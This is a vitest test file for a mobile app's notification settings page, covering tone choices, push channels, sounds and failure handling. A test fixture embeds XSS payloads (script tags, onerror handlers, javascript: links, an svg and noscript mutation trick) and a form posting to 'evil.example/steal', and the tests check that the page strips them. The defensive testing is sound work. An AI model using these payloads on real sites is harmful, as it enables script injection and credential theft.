/*
 * Drives the Notification Settings page through the started app: a test signs in, opens the page
 * from the menu, picks a tone radio and then looks at the requests sent, the channels made or
 * deleted and the sounds played. The service's replies are set per path and may be replaced
 * halfway through a test, so the order of `service.on`, `choose` and `settle` decides which reply
 * a call meets. Expectations on the page start at `.content`, because ids and classes there may
 * also occur elsewhere in the document.
 */
import { describe, expect, it } from 'vitest';
import { $, $$, photoRecord, settle, startSignedIn, tap } from '../test-support/harness';

const GET = '/mobile/api/get_notification_settings';
const SET = '/mobile/api/set_notification_settings';
/**
 * Mixes what the page keeps (the form, its hidden `action`, three tone radios and text) with what
 * it must drop: handlers, scripts, images, links, styles and a text input. The first label also
 * carries an id and a class that the app uses itself.
 */
const FRAGMENT = `<form class="notification-settings" action="https://evil.example/steal"><input type="hidden" name="action" value="set_notification_settings">
<p onclick="alert(1)">Pick a tone <script>window.hacked = true</script><img src=x onerror="window.hacked=true"></p>
<label id="register" class="back"><input type="radio" name="tone" value="0" onchange="window.hacked=true"> Default</label><label><input type="radio" name="tone" value="1" checked> Alarm</label>
<label><input type="radio" name="tone" value="7"> Stairs</label><input type="text" name="extra" value="x"><a href="javascript:alert(1)">x</a>
<svg><foreignObject><img src=x onerror="window.hacked=true"></foreignObject></svg><style>body{display:none}</style><noscript><p title="</noscript><img src=x onerror=window.hacked=true>"></noscript></form>`;

/**
 * The login tone defaults to 0, which has no channel, so channel calls seen after `choose` come
 * from the choice alone.
 */
async function settingsPage(transport: 'gcm' | 'apn' | 'hms' = 'gcm', loginTone: unknown = 0) {
  const h = await startSignedIn({ END_POINT_PUSH: transport }, (h) => {
    h.service.on('/mobile/api/login2', { error_code: 0, user_id: '7', tone: loginTone, images: [photoRecord(1)] });
    h.service.on(GET, { error_code: 0, html: FRAGMENT });
    h.service.on(SET, { error_code: 0 });
  });
  tap('#menu .change-link[data-target="notifications"]');
  await settle(10);
  return h;
}

/**
 * Setting `checked` from script fires no event, so the `change` that a tap would cause is
 * dispatched by hand, bubbling as a real one does.
 */
function choose(value: string) {
  const radio = $(`.content input[name="tone"][value="${value}"]`) as HTMLInputElement;
  radio.checked = true;
  radio.dispatchEvent(new Event('change', { bubbles: true }));
}

describe('the notification settings page', () => {
  it('shows the fragment with only its form, choices and text', async () => {
    const h = await settingsPage();
    expect($('.top .title').textContent).toBe('Notification Settings');
    expect(h.service.bodiesOf(GET)).toEqual(['username=dana&password=pw&device_guid=unique-42&app_ver=3.4.0&type=gcm']);
    const form = $('.content form.notification-settings') as HTMLFormElement;
    // Asked by attribute because the form holds a control named `action`: `form.action` would give
    // that input, not the address.
    expect(form.hasAttribute('action')).toBe(false);
    expect((form.elements.namedItem('action') as HTMLInputElement).value).toBe('set_notification_settings');
    expect($$('.content script, .content img, .content a, .content svg, .content style, .content [onclick], .content [onchange], .content input[name="extra"]')).toEqual([]);
    expect($$('.content [id], .content .back')).toEqual([]);
    // Counted over the whole document: the one match is outside the fragment, whose own copy of
    // the id is gone.
    expect(document.querySelectorAll('#register').length).toBe(1);
    expect($$('.content input[name="tone"]').length).toBe(3);
    expect((window as unknown as { hacked?: boolean }).hacked).toBeUndefined();
  });

  it('sends a change at once, disabled until it ends, and re-creates the tone channel in FCM', async () => {
    const h = await settingsPage();
    // With no answer, `setNotificationSettings` stays at its call and never reaches `enable`, so
    // the disabled radios can be observed.
    h.service.on(SET, 'hang');
    choose('7');
    await settle();
    expect($$('.content input[name="tone"]').every((r) => (r as HTMLInputElement).disabled)).toBe(true);
    expect(h.service.bodiesOf(SET)).toEqual(['username=dana&password=pw&device_guid=unique-42&tone=7&type=gcm']);
    expect(h.service.bodiesOf('/mobile/api/login2').length).toBe(1);
  });

  // Only `gcm` builds look up a channel for the tone. There tone 7 deletes `tandor` and creates
  // `tandor_stairs`, while tone 1 deletes and creates the same id. Tone 0 has no channel, so the
  // radios are enabled directly.
  it.each([
    ['gcm', '7', [{ id: 'tandor' }], [{ id: 'tandor_stairs', description: 'Tandor', importance: 5, sound: 'stairs' }]],
    ['gcm', '1', [{ id: 'tandor' }], [{ id: 'tandor', description: 'Tandor', importance: 5, sound: 'alarm_buzzer' }]],
    ['gcm', '0', [], []],
    ['apn', '7', [], []],
    ['hms', '7', [], []],
  ] as const)('in a %s build, tone %s touches the channels %j %j', async (transport, tone, deleted, created) => {
    const h = await settingsPage(transport);
    choose(tone);
    await settle(10);
    expect(h.platform.push.deletes.calls).toEqual(deleted);
    expect(h.platform.push.creates.calls).toEqual(created);
    expect($$('.content input[name="tone"]').some((r) => (r as HTMLInputElement).disabled)).toBe(false);
    expect(h.app.state.busy).toBe(false);
    expect(new URLSearchParams(h.service.bodiesOf(SET)[0]).get('device_guid')).toBe(transport === 'hms' ? 'uuid-abc' : 'unique-42');
  });

  it.each([
    ['7', ['http://app.test/raw/android/stairs.mp3']],
    ['1', ['http://app.test/raw/android/alarm_buzzer.mp3']],
    ['0', []],
  ])('plays tone %s once as it is chosen, whatever the service answers', async (tone, urls) => {
    const h = await settingsPage();
    // `changeTone` plays the tone before it sends anything, so a failed call cannot silence it.
    h.service.on(SET, 'fail');
    choose(tone);
    await settle(10);
    expect(h.platform.media.plays.calls.map((c) => c.url)).toEqual(urls);
  });

  // `ownerTone` changes only on a reply. It goes from 1 to 7, then the failed choice of 0 leaves
  // it at 7 although `state.tone` is already 0, so the photo rings with stairs.
  it('sounds the stored choice for the next photo, and keeps the old tone when the change fails', async () => {
    const h = await settingsPage('gcm', 1);
    choose('7');
    await settle(10);
    h.service.on(SET, 'fail');
    choose('0');
    await settle(10);
    // Drops the sounds played by the choices themselves, leaving only the one for the push.
    h.platform.media.plays.calls.length = 0;
    h.platform.push.notify('{}');
    await settle();
    expect(h.platform.media.plays.calls.map((c) => c.url)).toEqual(['http://app.test/raw/android/stairs.mp3']);
  });

  it('enables the choices again when the change fails', async () => {
    const h = await settingsPage();
    h.service.on(SET, 'fail');
    choose('7');
    await settle(10);
    expect(($('.content input[name="tone"][value="7"]') as HTMLInputElement).checked).toBe(true);
    expect($$('.content input[name="tone"]').some((r) => (r as HTMLInputElement).disabled)).toBe(false);
    // A failed call gives a null reply, so no channel is looked up and `enable` runs at once.
    expect(h.platform.push.creates.calls).toEqual([]);
  });

  // The login reply may carry the tone as a number or as numeric text; both lead to a channel.
  it.each([
    [3, 'tandor_filling_your_inbox'],
    ['12', 'tandor_communication_channel'],
  ])('applies the login reply tone %j to its channel in FCM builds', async (tone, channel) => {
    const h = await settingsPage('gcm', tone);
    expect(h.platform.push.creates.calls.map((c) => c.id)).toEqual([channel]);
  });

  // A missing tone, 0, a number past the last tone (12 has a channel, 13 has none) and a word all
  // leave the channels alone.
  it.each([[undefined], ['0'], [13], ['x']])('creates no channel for the login tone %j', async (tone) => {
    const h = await settingsPage('gcm', tone);
    expect(h.platform.push.creates.calls).toEqual([]);
  });

  it('shows the login page on 1001, and an empty area for another code without html', async () => {
    const h = await settingsPage();
    // Code 5 still gives a reply, only without `html`, so the page is shown with an empty slot.
    // Code 1001 leads to signing in again instead.
    h.service.on(GET, { error_code: 5 });
    tap('#menu .change-link[data-target="notifications"]');
    await settle(10);
    expect($('.content .notifications-fragment').textContent).toBe('');
    h.service.on(GET, { error_code: 1001 });
    tap('#menu .change-link[data-target="notifications"]');
    await settle(10);
    expect($('.content #sign-in')).toBeTruthy();
  });

  // A form exposes its controls as properties by name, ahead of its built-in ones: with an input
  // named `childNodes`, `form.childNodes` is that input. Code that walks the form must not trip
  // over this, and the tone radio must survive while the odd control goes.
  it.each([['childNodes'], ['classList'], ['attributes'], ['localName'], ['getAttribute']])(
    'survives a form control named %s, and the busy state ends',
    async (name) => {
      const h = await startSignedIn({}, (h) => {
        h.service.on(GET, {
          error_code: 0,
          html: `<form class="notification-settings"><input type="hidden" name="action" value="set_notification_settings"><input type="radio" name="${name}" value="1"><label><input type="radio" name="tone" value="4"> Office</label></form>`,
        });
      });
      tap('#menu .change-link[data-target="notifications"]');
      await settle(10);
      expect(h.app.state.busy).toBe(false);
      expect($$('.content input[name="tone"]').length).toBe(1);
      expect($$(`.content input[name="${name}"]`)).toEqual([]);
    },
  );

  // The request's fields are built in `changeTone` and not read from the form, so hidden values
  // such as `mallory` never reach it.
  it('posts a tone change only to the settings call, with the owner\'s credentials, whatever the fragment names', async () => {
    const h = await startSignedIn({}, (h) => {
      h.service.on(GET, {
        error_code: 0,
        html: `<form class="notification-settings"><input type="hidden" name="action" value="login"><input type="hidden" name="username" value="mallory"><input type="hidden" name="password" value="x"><label><input type="radio" name="tone" value="4"> Office</label></form>`,
      });
      h.service.on(SET, { error_code: 0 });
    });
    tap('#menu .change-link[data-target="notifications"]');
    await settle(10);
    expect($$('.content input[type="hidden"]')).toEqual([]);
    choose('4');
    await settle(10);
    // Leaves out the calls for signing in and loading the page; what remains must be the one
    // settings call.
    expect(h.service.requests.map((r) => r.path).filter((p) => p !== GET && p !== '/mobile/api/login2')).toEqual([SET]);
    expect(h.service.bodiesOf(SET)).toEqual(['username=dana&password=pw&device_guid=unique-42&tone=4&type=gcm']);
  });
});
